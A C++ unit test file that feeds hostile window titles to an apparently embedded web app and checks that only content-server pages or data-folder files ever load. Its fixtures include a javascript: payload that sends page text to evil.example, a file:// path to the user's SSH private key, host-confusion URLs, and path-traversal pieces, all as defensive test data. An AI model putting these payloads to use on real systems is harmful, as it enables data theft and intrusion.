// Menu titles written by a hostile server (or anyone on the plain-HTTP path):
// whatever the title, the item's info page (T2) and online page (the skip
// button) come only from the content server, and every name taken from the
// title for the data folder is one safe component. On simulated time.
#include <glib.h>

#include <filesystem>
#include <random>
#include <string>
#include <vector>

#include "platform/core/glib_ptr.h"
#include "tests/support/window_fixture.h"

namespace morvane::testing {
namespace {

namespace fs = std::filesystem;
using platform::glib::GPtr;

// The content server's scheme, host and port, read from its base address.
struct Origin {
  std::string scheme, host;
  int port = -1;
  bool userinfo = false;
};

std::optional<Origin> originOf(const std::string& address) {
  GPtr<GUri> uri(g_uri_parse(address.c_str(), G_URI_FLAGS_NONE, nullptr));
  if (!uri) return std::nullopt;
  Origin o;
  o.scheme = g_uri_get_scheme(uri.get());
  o.host = g_uri_get_host(uri.get()) != nullptr ? g_uri_get_host(uri.get()) : "";
  o.port = g_uri_get_port(uri.get());
  o.userinfo = g_uri_get_userinfo(uri.get()) != nullptr;
  return o;
}

// What the engine is asked to show, judged without the program's own rules:
// an http: page of the content server ("web:" standing for "http:"), ...
bool fromContentServer(const std::string& load) {
  std::string a = load.substr(0, load.find('\0'));  // the engine reads up to a NUL
  if (a.rfind("web:", 0) == 0) a = "http:" + a.substr(4);
  const auto o = originOf(a);
  const auto content = originOf(contentBase());
  return o && content && g_ascii_strcasecmp(o->scheme.c_str(), "http") == 0 && !o->userinfo &&
         g_ascii_strcasecmp(o->host.c_str(), content->host.c_str()) == 0 && o->port == content->port;
}

bool inside(const std::string& path, const std::string& folder) {
  const fs::path rel = fs::path(path).lexically_normal().lexically_relative(fs::path(folder).lexically_normal());
  return !rel.empty() && rel != "." && *rel.begin() != "..";
}

// ... or a file inside the data folder.
bool fileInDataFolder(const std::string& load, const std::string& data) {
  GPtr<gchar> path(g_filename_from_uri(load.c_str(), nullptr, nullptr));
  return path && inside(path.get(), data);
}

bool safeComponent(const std::string& name) {
  return !name.empty() && name != "." && name != ".." && name.find('/') == std::string::npos &&
         name.find('\0') == std::string::npos;
}

class HostileTitles : public WindowFixture {
 protected:
  // The windows's watchers running (now 1100 ms), the menu shown.
  void running() {
    startWithPages();
    clock.advance(1000);
    menuTitle("menu");
  }
  void menuTitle(const std::string& t) {
    menuView().frame().setTitle(t);
    clock.advance(100);
  }
  std::string web() const { return "web" + contentBase().substr(4); }
  std::vector<std::string>& mainLoads() { return mainView().frame().loads; }
};

struct NamedTitle {
  const char* what;
  std::string title;
};

std::vector<NamedTitle> namedTitles() {
  const std::string base = contentBase();
  const std::string host = base.substr(7, base.find('/', 7) - 7);
  const std::string path = base.substr(base.find('/', 7));
  return {
      {"the user's key", "file:///home/user/.ssh/id_ed25519"},
      {"the home folder", "file:///home/user/"},
      {"a script that sends the page away",
       "javascript:void(new Image().src='http://evil.example/x?'+encodeURIComponent(document.body.innerText))"},
      {"a script with a load in it", "javascript:void(location='http://evil.example/load.html')"},
      {"a data page", "data:text/html,%3Cscript%3Ealert(1)%3C/script%3E"},
      {"another host", "web://evil.example" + path + "abc/load.html"},
      {"another host by http", "http://evil.example" + path + "abc/load.html"},
      {"another host behind the content host's name", "web://" + host + "@evil.example" + path + "abc/load.html"},
      {"another host after a backslash", "web://evil.example\\@" + host + path + "abc/load.html"},
      {"another port", "web://" + host.substr(0, host.find(':')) + ":1" + path + "abc/load.html"},
      {"another scheme", "https" + base.substr(4) + "abc/load.html"},
      {"a scheme the web rule does not know", "WEB" + base.substr(4) + "abc/load.html"},
      {"the content base with a script after it", "javascript:'" + base + "abc/load.html'"},
      {"an item outside the list folder", "web://" + host + "/elsewhere/abc/load.html"},
      {"a key that climbs out", "web" + base.substr(4) + "../../x/load.html"},
  };
}

TEST_F(HostileTitles, NamedTitlesShowNothingInAnyLanguage) {
  running();
  for (const char* language : {"lang", "eng", "fr"}) {
    for (const NamedTitle& t : namedTitles()) {
      SCOPED_TRACE(std::string(language) + ": " + t.what);
      w().label("lang").setText(language);
      const std::size_t before = mainLoads().size();
      menuTitle("menu");
      menuTitle(t.title);
      EXPECT_EQ(text("url"), t.title);                               // T2 has read it ...
      EXPECT_EQ(armed("Tcharge"), std::string(language) != "lang");  // ... and reacted as usual
      EXPECT_EQ(mainLoads().size(), before);                         // but showed nothing
      clock.advance(200);                                            // Tcharge and Tstop
    }
  }
  // A title of the content server still shows its info page.
  menuTitle(web() + "abc/load.html");
  EXPECT_EQ(mainLoads().back(), web() + "abc/info_fr.html");
}

// Pieces a hostile title is made of.
const std::vector<std::string>& pieces() {
  static const std::vector<std::string> all = [] {
    const std::string base = contentBase();
    const std::string host = base.substr(7, base.find('/', 7) - 7);
    std::vector<std::string> p = {
        "web://",
        "http://",
        "https://",
        "file://",
        "javascript:",
        "data:text/html,",
        "about:",
        "blob:",
        "web:",
        "WEB://",
        "webx://",
        "ftp://",
        "//",
        base,
        "web" + base.substr(4),
        host,
        "evil.example",
        "@",
        ":",
        "\\",
        "..",
        "/",
        "%2e",
        "%2e%2e",
        "%2f",
        std::string("\0", 1),
        "load",
        "load.html",
        "/load.html",
        "info",
        "data_morvane",
        "data_morvane/preload_morvane",
        "preload_morvane/",
        ".txt",
        "_1",
        "_ok",
        "~",
        "etc/passwd",
        "?",
        "#",
        " ",
        "\t",
        "\n",
        "menu",
        "abc",
        "index.html",
        "document_actu",
        "image_actu",
    };
    return p;
  }();
  return all;
}

// Thousands of titles from those pieces, before and after a language is
// chosen: whatever T2 and the skip button show is a page of the content
// server or a file inside the data folder, or nothing; every name for the
// data folder is one safe component, and every file written lands in it.
TEST_F(HostileTitles, GeneratedTitlesShowOnlyTheContentServerOrTheDataFolder) {
  running();
  const std::string data = dataPath();
  std::mt19937 random(20240512);
  std::uniform_int_distribution<std::size_t> pick(0, pieces().size() - 1);
  std::uniform_int_distribution<int> count(1, 7);
  const char* const languages[] = {"lang", "eng", "fr"};
  std::size_t shown = 0, validItems = 0;

  for (int i = 0; i < 3000; ++i) {
    std::string title;
    for (int n = count(random); n > 0; --n) title += pieces()[pick(random)];
    // Every fourth title is framed as an item address of the content server,
    // so that the mix also reaches valid items (only a list name that ends
    // in ".txt" makes one).
    if (i % 4 == 0) title = "web" + contentBase().substr(4) + title + "/load.html";
    SCOPED_TRACE(::testing::PrintToString(title));
    w().label("lang").setText(languages[i % 3]);

    const ItemNames names = itemNames(listAddressFromTitle(title));
    if (names.valid) {
      ++validItems;
      for (const std::string& name : {names.listFileName, names.key, names.key + "_ok", names.imageBase}) {
        ASSERT_TRUE(safeComponent(name)) << ::testing::PrintToString(name);
      }
    }

    const std::size_t before = mainLoads().size();
    menuTitle(title);
    clock.advance(100);  // Tcharge: www now holds the title's list address
    w().canvas("skip2").raiseMouseDown(1, 1);
    clock.advance(100);
    for (std::size_t k = before; k < mainLoads().size(); ++k) {
      const std::string& load = mainLoads()[k];
      if (load.empty()) continue;  // no valid address: the engine is given none
      ASSERT_TRUE(fromContentServer(load) || fileInDataFolder(load, data)) << ::testing::PrintToString(load);
      ++shown;
    }
  }
  for (const auto& r : http.requests) {
    EXPECT_TRUE(inside(r->path, data)) << r->path;
  }
  std::error_code ec;
  for (auto it = fs::recursive_directory_iterator(tmpdir, ec); it != fs::recursive_directory_iterator(); ++it) {
    const std::string p = it->path().string();
    EXPECT_TRUE(inside(p, data) || fs::path(data).lexically_normal().string().rfind(p, 0) == 0) << p;
  }
  // The generator reaches the interesting cases too.
  EXPECT_GT(validItems, 20u);
  EXPECT_GT(shown, 20u);
}

}  // namespace
}  // namespace morvane::testing
